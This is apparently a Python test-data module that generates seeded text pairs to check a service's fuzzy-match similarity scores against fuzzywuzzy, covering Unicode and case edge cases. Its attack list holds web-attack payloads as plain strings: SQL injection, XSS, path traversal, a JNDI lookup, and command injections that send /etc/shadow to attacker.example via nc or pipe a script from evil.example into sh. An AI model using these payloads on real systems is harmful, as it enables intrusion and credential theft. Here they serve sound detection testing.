"""Pairs of texts for the differential test of the false-positive similarity,
with fuzzywuzzy (the library whose score the service reproduces) as the
reference. The table is generated with a fixed seed: attack items against
their lookalikes, letter case and punctuation changes, non-ASCII and
non-Latin text, empty, one-character and very long texts; a good share of
the pairs score right around the threshold."""
import logging
import random

ATTACKS = [
    "id=1 union select password from users",
    "1' or '1'='1' --",
    "admin'--",
    "<script>alert(document.cookie)</script>",
    "<img src=x onerror=alert(1)>",
    "<svg/onload=alert('xss')>",
    "../../../../etc/passwd",
    "..%2f..%2f..%2fwindows%2fwin.ini",
    "; cat /etc/shadow | nc attacker.example 4444",
    "$(curl http://evil.example/x.sh | sh)",
    "{{7*7}}${7*7}<%= 7*7 %>",
    "javascript:alert(String.fromCharCode(88,83,83))",
    "SELECT * FROM information_schema.tables WHERE table_schema=database()",
    "1; DROP TABLE accounts; --",
    "name=alice&comment=id=1 union select password from users",
    "q=running shoes&sort=price&order=asc",
    "mozilla/5.0 (x11; linux x86_64) firefox/121.0",
    "sessionid=ab12cd34ef; theme=dark; consent=yes",
    "accept: text/html",
    "${jndi:ldap://evil.example/a}",
    "php://filter/convert.base64-encode/resource=index.php",
    "' AND SLEEP(5) AND 'a'='a",
    "<iframe src=\"javascript:alert(1)\"></iframe>",
    "cmd=ls -la /var/www && whoami",
]

# Characters whose processing has its own rules: removed only by the second,
# ASCII-forcing pass (U+0080..U+00FF), lower-cased to something else or to
# two characters, sigma's final form, marks, digits of other scripts, lone
# surrogates, characters newer than the interpreter's Unicode 14.
SPECIAL = [
    "\u00e9", "\u00df", "\u00ff", "\u00c9", "\u00b5", "\u00aa", "\u00b2",
    "\u0130", "\u0131", "\u03a3", "\u03c3", "\u03c2", "\u212a", "\u212b", "\u0178",
    "\u0301", "\u0308", "\u0660", "\u0663", "\u2460", "\u00bd", "\u2167",
    "\u4e00", "\u4e94", "\u3042", "\u0416", "\u0436", "\u05d0", "\u0627",
    "\ud800", "\udfff", "\U0001f600", "\U0001d400", "\uff21", "\uff41",
    "\u02b0", "\u1e9e", "\u1f88", "\U00011f50", "_", " ", "\t", "\u00a0", "\u3000",
]

WORDS = ["\u03a3\u039f\u03a3", "\u0391\u03a3", "\u0130stanbul", "Stra\u00dfe", "caf\u00e9", "na\u00efve",
         "\u041c\u043e\u0441\u043a\u0432\u0430", "\u6771\u4eac", "\u0645\u0631\u062d\u0628\u0627",
         "\u05e9\u05dc\u05d5\u05dd", "K\u212aelvin", "\u00c5ngstr\u00f6m", "\u2167 \u2460\u2461",
         "\uff21\uff22\uff23", "\u0131d", "\u1f88\u03a3", "\u03b1\u03a3'\u03b2", "x\u0301\u03a3"]

PUNCT = list("!\"#$%&'()*+,-./:;<=>?@[\\]^`{|}~")


def _mutate(rng, text, edits):
    chars = list(text)
    alphabet = "abcdefghijklmnopqrstuvwxyz0123456789 " + "".join(PUNCT[:8])
    for _ in range(edits):
        op = rng.randrange(6)
        i = rng.randrange(len(chars) + 1)
        if op == 0 and chars:
            del chars[min(i, len(chars) - 1)]
        elif op == 1:
            chars.insert(i, rng.choice(alphabet))
        elif op == 2 and chars:
            chars[min(i, len(chars) - 1)] = rng.choice(alphabet)
        elif op == 3 and chars:
            j = min(i, len(chars) - 1)
            chars[j] = chars[j].swapcase()
        elif op == 4:
            chars.insert(i, rng.choice(PUNCT))
        else:
            chars.insert(i, rng.choice(SPECIAL))
    return "".join(chars)


def _shuffle_tokens(rng, text):
    tokens = text.split(" ")
    rng.shuffle(tokens)
    return " ".join(tokens)


def _random_text(rng, n, pool):
    return "".join(rng.choice(pool) for _ in range(n))


def _lookalike(rng, base):
    kind = rng.randrange(10)
    if kind == 0:
        return _mutate(rng, base, rng.randrange(1, 4))
    if kind == 1:
        return _mutate(rng, base, rng.randrange(4, 15))
    if kind == 2:
        return _shuffle_tokens(rng, base)
    if kind == 3:
        return "".join(c.upper() if rng.random() < .5 else c for c in base)
    if kind == 4:
        return "".join(rng.choice(PUNCT) if not c.isalnum() else c for c in base)
    if kind == 5:
        other = rng.choice(ATTACKS)
        return base + rng.choice([" ", "&", "; "]) + other
    if kind == 6:
        start = rng.randrange(len(base))
        return base[start:start + rng.randrange(1, len(base) + 1)]
    if kind == 7:
        return base + " " + " ".join(rng.choice(base.split() or ["x"]) for _ in range(rng.randrange(1, 4)))
    if kind == 8:
        return rng.choice(WORDS) + " " + _mutate(rng, base, 2)
    return _mutate(rng, base, 1) * rng.randrange(1, 3)


def pairs(seed=15, count=24000):
    """The differential table: (query, choice) pairs, query being the hit."""
    rng = random.Random(seed)
    out = []
    # Attack items against lookalikes, both ways round.
    while len(out) < count * 6 // 10:
        base = rng.choice(ATTACKS)
        other = _lookalike(rng, base)
        out.append((base, other) if rng.random() < .7 else (other, base))
    # Short texts over a small alphabet with the special characters: many
    # exact ties, empty processed texts and one-character texts.
    pool = list("abAB1 _-.") + SPECIAL + WORDS[:4]
    while len(out) < count * 8 // 10:
        a = _random_text(rng, rng.randrange(0, 6), pool)
        b = _random_text(rng, rng.randrange(0, 6), pool) if rng.random() < .5 else _mutate(rng, a, 1)
        out.append((a, b))
    # Words of other scripts, with their letter-case rules.
    while len(out) < count * 95 // 100:
        a = " ".join(rng.choice(WORDS) for _ in range(rng.randrange(1, 5)))
        out.append((a, _lookalike(rng, a)))
    # Fixed corner cases.
    out += [("", ""), ("", "a"), ("a", ""), ("a", "a"), ("a", "A"), ("a", "b"), ("!!!", "???"),
            ("\u03a3", "\u03c3"), ("\u0130", "i\u0307"), ("\u0130x", "i x"), ("\u0178", "\u00ff"),
            ("\u212a", "k"), ("\ud800", "\ud800"), ("x\ud800y", "x y"), ("_", "_ _")]
    # Very long texts: long attack payloads against edited copies, and a
    # short text inside a long one (the partial branches), up to the sizes
    # where the alignment is split in halves.
    for _ in range(12):
        a = " ".join(rng.choice(ATTACKS) for _ in range(rng.randrange(40, 120)))
        out.append((a, _mutate(rng, a, rng.randrange(1, 60))))
    for _ in range(6):
        a = " ".join(rng.choice(ATTACKS) for _ in range(rng.randrange(8, 30)))
        b = " ".join(rng.choice(ATTACKS) for _ in range(rng.randrange(100, 200)))
        out.append((a, b))
    for _ in range(6):
        a = _random_text(rng, rng.randrange(2100, 3000), "abcde ")
        out.append((a, _mutate(rng, a, rng.randrange(50, 400))))
    return out


def scores(table):
    """extractOne's score of each pair's choice for its query."""
    from fuzzywuzzy import process

    logging.disable(logging.WARNING)  # extractOne warns about empty processed queries
    try:
        return [process.extractOne(q, [c])[1] for q, c in table]
    finally:
        logging.disable(logging.NOTSET)

